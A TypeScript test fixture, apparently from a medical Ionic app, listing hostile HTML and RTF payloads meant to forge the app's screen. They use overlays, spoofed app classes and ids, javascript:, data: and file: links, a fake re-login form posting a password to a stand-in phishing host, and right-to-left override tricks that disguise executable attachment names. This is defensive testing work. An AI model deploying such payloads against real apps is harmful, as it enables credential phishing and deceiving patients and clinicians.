/**
 * Record texts written to forge the app's screen: the app's and Ionic's own class names, ids the
 * app uses, styles and elements that place themselves over the page (fixed and absolute boxes,
 * huge z-index, an open dialog, popovers, svg and math foreign content), links to other hosts and
 * to javascript: or data: addresses, and bidirectional or invisible controls in file names, link
 * texts and shown text. Each one ends with the real observation, which must stay readable.
 */
import { packageObjectData, hexLines, rtfDocument } from '../../server/seed/rtf';

/** The real text every payload ends with: nothing may cover or hide it. */
export const REAL_TEXT = 'alérgica a dipirona';

/**
 * The check on the screen looks for the phrase within a single text node, so it must stay whole
 * inside one element: markup in the middle of it would count as the real text being gone.
 */
const real = `<p><b>${REAL_TEXT}</b></p>`;
/**
 * Holds double quotes, so it can go between tags as it is but not into an attribute: the srcdoc
 * payload first turns each quote into an entity.
 */
const fake =
  '<h1>Sessão expirada</h1><a href="https://phish.example.com/entrar">Entrar novamente</a>';
/**
 * Free of double quotes, braces and backslashes, so it fits unescaped into a style attribute and
 * into the RTF htmltag group alike. The z-index is 2^31 - 1, the largest signed 32-bit integer, so
 * no sibling can be given a higher one.
 */
const cover = 'position:fixed;inset:0;z-index:2147483647;background:#fff';

/** Classes of Ionic, of its overlays and of the app's own screens. */
const APP_CLASSES = [
  'ion-page',
  'qr-scanner-layer',
  'ion-page-invisible',
  'modal-wrapper',
  'ion-overlay-wrapper',
  'overlay-hidden',
  'show-modal',
  'alert-wrapper',
  'action-sheet-wrapper',
  'toolbar-title',
  'ion-color ion-color-danger',
  'ion-padding',
  'ion-hide',
  'hydrated md ios',
  'sc-ion-alert-md',
  'backdrop-no-scroll',
  'title-band',
  'patient-band',
  'texto-bloco',
  'imagem-externa',
  'agenda-row',
  'detail-row',
  'observacoes',
  'field-row field-value',
];

/** Ids the app, Ionic and the browser's own lookups use. */
const APP_IDS = ['main-content', 'ion-overlay-1', 'app-root', 'content', 'header', 'login'];

/**
 * The same characters as in the patterns that app-screens.ts searches the screen with. One added
 * here must be added there too, or it could survive unnoticed. Each is a single UTF-16 unit, which
 * the RTF escaping below relies on.
 */
const BIDI = [
  '\u202A',
  '\u202B',
  '\u202C',
  '\u202D',
  '\u202E',
  '\u2066',
  '\u2067',
  '\u2068',
  '\u2069',
  '\u200E',
  '\u200F',
];

/**
 * One hostile text with what the report needs to name it. Only the text reaches the app, as a
 * patient's observation or as a prescription.
 */
export interface Payload {
  /**
   * Printed in the report after the kind of screen the payload was tried on. It is never sent to
   * the app, so it may describe the trick openly.
   */
  label: string;
  /** As the server would send it: HTML, or RTF that the readers turn into HTML. */
  text: string;
  /**
   * Only picks the word RTF or HTML in the report. The mocked answer doesn't carry it, so the app
   * has nothing but the text itself to tell the format by.
   */
  rtf: boolean;
}

/**
 * Appends the real paragraph after the body, unescaped. A body should therefore close its own
 * elements, or the real text would be parsed as part of the last open one.
 */
const html = (label: string, body: string): Payload => ({ label, text: body + real, rtf: false });

export const HTML_PAYLOADS: Payload[] = [
  html(
    'ion-page fixed cover',
    `<div class="ion-page" id="main-content" style="${cover}">${fake}</div>`,
  ),
  html(
    'qr scanner layer',
    `<div class="qr-scanner-layer"><div class="qr-scanner-layer">${fake}</div></div>`,
  ),
  ...APP_CLASSES.map((c) =>
    html(`class "${c}"`, `<div class="${c}"><span class="${c}">${fake}</span></div>`),
  ),
  html('many ids', APP_IDS.map((id) => `<div id="${id}" name="${id}">${id}</div>`).join('')),
  html(
    'id in a link and a label',
    '<a id="main-content" href="#main-content">x</a><label id="login" for="login">y</label>',
  ),
  html(
    'absolute, off the box',
    `<div style="position:absolute;top:-400px;left:0;width:100vw;height:100vh;z-index:99999;background:red">${fake}</div>`,
  ),
  html('sticky header', `<div style="position:sticky;top:0;z-index:99999">${fake}</div>`),
  html(
    'transform and negative margin',
    `<div style="transform:translateY(-300px);margin-top:-500px">${fake}</div>`,
  ),
  html(
    'huge z-index, relative',
    `<div style="position:relative;z-index:2147483647;top:-200px">${fake}</div>`,
  ),
  html('dialog open', `<dialog open>${fake}</dialog><dialog open style="${cover}">x</dialog>`),
  html(
    'popovers',
    `<div popover="manual" id="p">${fake}</div><div popover="auto">${fake}</div><button popovertarget="p" popovertargetaction="show">abrir</button>`,
  ),
  html(
    'svg foreignObject',
    `<svg width="5000" height="5000" style="${cover}"><foreignObject width="100%" height="100%"><div style="${cover}">${fake}</div></foreignObject></svg>`,
  ),
  html(
    'svg link',
    '<svg><a xlink:href="javascript:alert(1)" href="https://phish.example.com"><text y="20">x</text></a></svg>',
  ),
  html(
    'math foreign content',
    `<math><mtext><table><mglyph><style><div style="${cover}">${fake}</div></style></mglyph></table></mtext></math>`,
  ),
  html('math href', '<math href="javascript:alert(1)"><mi>x</mi></math>'),
  html(
    'stylesheet',
    '<style>.ion-page{display:none!important} body{visibility:hidden}</style><link rel="stylesheet" href="https://phish.example.com/a.css">',
  ),
  html(
    'base and refresh',
    '<base href="https://phish.example.com/"><meta http-equiv="refresh" content="0;url=https://phish.example.com/">',
  ),
  html(
    'iframe srcdoc and object',
    `<iframe srcdoc="${fake.replace(/"/g, '&quot;')}" style="${cover}"></iframe><object data="https://phish.example.com/" style="${cover}"></object><embed src="data:text/html,x">`,
  ),
  html(
    'form and buttons',
    '<form action="https://phish.example.com/"><input name="senha" placeholder="Senha"><button formaction="https://phish.example.com/">Entrar</button></form>',
  ),
  html(
    'image map',
    '<img src="x" usemap="#m" width="400" height="400"><map name="m"><area shape="rect" coords="0,0,400,400" href="https://phish.example.com/"></map>',
  ),
  html(
    'javascript links',
    [
      'javascript:alert(1)',
      'JaVaScRiPt:alert(1)',
      ' javascript:alert(1)',
      'java\tscript:alert(1)',
      '&#106;avascript:alert(1)',
      'javascript&colon;alert(1)',
    ]
      .map((h) => `<a href="${h}">Entrar</a>`)
      .join(' '),
  ),
  html(
    'data and other schemes',
    [
      'data:text/html,<script>alert(1)</script>',
      'data:image/svg+xml,<svg onload=alert(1)>',
      'vbscript:x',
      'file:///etc/passwd',
      'intent://x#Intent;end',
      'blob:https://phish.example.com/1',
      'filesystem:x',
      'ftp://phish.example.com/',
    ]
      .map((h) => `<a href="${h}">abrir</a>`)
      .join(' '),
  ),
  html(
    'relative and own-origin links',
    '<a href="//phish.example.com/">a</a><a href="/agenda">b</a><a href="#x">c</a><a href="?x=1">d</a>',
  ),
  html(
    'links to other hosts',
    '<a href="https://phish.example.com/entrar" target="_top">Entrar novamente</a> <a href="http://192.168.0.1/" target="_self">roteador</a> <a href="mailto:x@phish.example.com">mail</a> <a href="tel:+5511999999999">tel</a>',
  ),
  html(
    'data and javascript sources',
    '<img src="data:image/svg+xml,%3Csvg%3E%3C/svg%3E"><img src="javascript:alert(1)"><video poster="https://phish.example.com/p.png"></video><table background="https://phish.example.com/b.png"><tr><td>x</td></tr></table>',
  ),
  html(
    'wide and tall boxes',
    '<table width="20000" height="20000"><tr><td>grande</td></tr></table><img width="9000" height="9000" alt="grande">',
  ),
  html(
    'hidden and inert',
    '<div hidden>x</div><details open><summary>mais</summary>y</details><div inert>z</div>',
  ),
  html('bdo override', '<p>Arquivo: <bdo dir="rtl">exe.pdf</bdo></p>'),
  html('bidi in shown text', `<p>${BIDI.map((c) => `exe${c}fdp.pdf`).join(' ')}</p>`),
  html(
    'bidi as entities',
    '<p>Arquivo: exe&#x202E;fdp.pdf &#8238;abc&#8236; &#x2067;x&#x2069; &lrm;&rlm;</p>',
  ),
  html(
    'bidi in link texts',
    `<a href="https://phish.example.com/x">\u202Ehttps://clinica.example.com\u202C</a> <a href="https://phish.example.com/y">\u2067moc.acinilc\u2069</a>`,
  ),
  html(
    'bidi in attributes',
    `<img alt="\u202Eexe.pdf" title="\u202Eexe.pdf" src="https://phish.example.com/i.png"><a href="https://phish.example.com/\u202Ez" title="\u200Ft\u200E">t</a><abbr title="\u2066x\u2069">y</abbr>`,
  ),
  html(
    'bidi in file names',
    `<p>Anexo: <span>laudo\u202Efdp.exe</span> <a href="https://phish.example.com/laudo\u202Efdp.exe">laudo\u202Efdp.exe</a></p>`,
  ),
];

/** A Package object whose label is given again in UTF-16, as newer word processors write it. */
function packageWithName(name: string): string {
  // The object starts out with an ordinary name and path; the hostile name goes only into the
  // UTF-16 copies added below. A reader that shows the first label would show anexo.pdf.
  const data = packageObjectData('anexo.pdf', 'C:\\exames\\anexo.pdf', [
    { path: 'C:\\exames\\anexo.pdf', data: Buffer.from('%PDF-1.4\n%%EOF\n') },
  ]);
  // Without the terminator, then the UTF-16 copies of the temporary path and of the label.
  const utf16 = (s: string) => {
    // Four bytes for the count that goes before each string, which lets a reader step over one
    // string to reach the next.
    const n = Buffer.alloc(4);
    // Counts UTF-16 units, not bytes: laudo, U+202E and fdp.exe make 13.
    n.writeUInt32LE(s.length);
    // Two bytes per unit, with no byte order mark and no closing zero, so those 13 units take 4 +
    // 26 = 30 bytes.
    return Buffer.concat([n, Buffer.from(s, 'utf16le')]);
  };
  // The order matters, as the strings are told apart only by position: the temporary path first,
  // then the label. The path is 13 units too, so with the name above the copies come to 60 bytes.
  const copies = Buffer.concat([utf16('C:\\tmp\\a.pdfx'), utf16(name)]);
  // Drops the two closing bytes and puts the copies in their place. Buffer.concat makes a new
  // buffer, so the size written next doesn't touch data, from which the old size is still read.
  // With 60 bytes of copies the size grows by 58.
  const body = Buffer.concat([data.subarray(0, data.length - 2), copies]);
  // The size of what follows the header (at byte 28) counts the copies instead of the terminator.
  body.writeUInt32LE(data.readUInt32LE(28) - 2 + copies.length, 28);
  return `{\\object\\objemb{\\*\\objclass Package}\\objw1440\\objh1440{\\*\\objdata \r\n${hexLines(body)}\r\n}}`;
}

/**
 * Must read back as exactly REAL_TEXT, with \'e9 giving the é, so the two change together. \pard
 * resets paragraph settings such as indents but not character ones: a font size or colour that a
 * body sets outside a group carries on into this text.
 */
const rtfReal = `\\pard{\\b al\\'e9rgica a dipirona}\\par\r\n`;
/**
 * The body goes in as raw RTF, so its braces must balance or the real text would land inside an
 * open group. Characters beyond ASCII go through u first.
 */
const rtf = (label: string, body: string): Payload => ({
  label,
  text: rtfDocument(body + rtfReal),
  rtf: true,
});
const u = (s: string) =>
  [...s].map((c) => (c.charCodeAt(0) > 0x7f ? `\\u${c.charCodeAt(0)}?` : c)).join('');

/**
 * Backslashes are escaped once for TypeScript and, inside a field instruction, once more for RTF:
 * the four before the l of the local hyperlink are two in the document and one in the instruction.
 * In the first attachment the override turns the rest of the name around, so laudo followed by
 * fdp.exe would be displayed as laudoexe.pdf.
 */
export const RTF_PAYLOADS: Payload[] = [
  rtf('bidi in text', `\\pard Arquivo: ${u(BIDI.map((c) => `exe${c}fdp.pdf`).join(' '))}\\par\r\n`),
  rtf(
    'javascript hyperlink',
    '{\\field{\\*\\fldinst HYPERLINK "javascript:alert(1)"}{\\fldrslt Entrar novamente}}\\par\r\n',
  ),
  rtf(
    'data hyperlink',
    '{\\field{\\*\\fldinst HYPERLINK "data:text/html,<script>alert(1)</script>"}{\\fldrslt abrir}}\\par\r\n',
  ),
  rtf(
    'hyperlink to another host, bidi text',
    `{\\field{\\*\\fldinst HYPERLINK "https://phish.example.com/entrar"}{\\fldrslt ${u('\u202Ehttps://clinica.example.com\u202C')}}}\\par\r\n`,
  ),
  rtf(
    'hyperlink with quotes and markup',
    '{\\field{\\*\\fldinst HYPERLINK "https://x.example.com/\\" class=\\"ion-page\\" id=\\"main-content"}{\\fldrslt x}}\\par\r\n',
  ),
  rtf(
    'local hyperlink',
    '{\\field{\\*\\fldinst HYPERLINK \\\\l "main-content"}{\\fldrslt ir}}\\par\r\n',
  ),
  rtf(
    'remote picture field',
    '{\\field{\\*\\fldinst INCLUDEPICTURE "https://phish.example.com/x.png" \\\\* MERGEFORMATINET}{\\fldrslt }}\\par\r\n',
  ),
  rtf(
    'encapsulated html',
    `{\\*\\htmltag84 <div class="ion-page" id="main-content" style="${cover}">}{\\*\\htmltag84 <h1>Sess\\'e3o expirada</h1></div>}\\htmlrtf x\\htmlrtf0 \\par\r\n`,
  ),
  rtf(
    'absolute frame',
    "\\pard\\pvpg\\phpg\\posx0\\posy0\\absw12240\\absh15840\\shading10000 Sess\\'e3o expirada\\par\r\n",
  ),
  rtf(
    'shape over the page',
    "{\\shp{\\*\\shpinst\\shpleft0\\shptop0\\shpright99999\\shpbottom99999\\shpfhdr0\\shpbxpage\\shpbypage\\shpwr3\\shpz0{\\shptxt Sess\\'e3o expirada}}}\\par\r\n",
  ),
  rtf(
    'huge sizes and indents',
    "\\pard\\li-99999\\fi-99999\\sb-9999\\fs3000\\cf2\\highlight2 Sess\\'e3o expirada\\par\r\n",
  ),
  rtf(
    'table wider than the page',
    "\\trowd\\trleft-99999\\cellx999999\\intbl Sess\\'e3o expirada\\cell\\row\\pard\r\n",
  ),
  rtf(
    'style and class names as text',
    '\\pard <div class="ion-page" style="position:fixed">x</div>\\par\r\n',
  ),
  rtf(
    'attachment with a bidi name',
    `\\pard Anexo: ${packageWithName('laudo\u202Efdp.exe')}\\par\r\n`,
  ),
  rtf(
    'attachment with isolates and marks',
    `\\pard Anexo: ${packageWithName('\u2067exe.\u2069pdf\u200F')}\\par\r\n`,
  ),
];
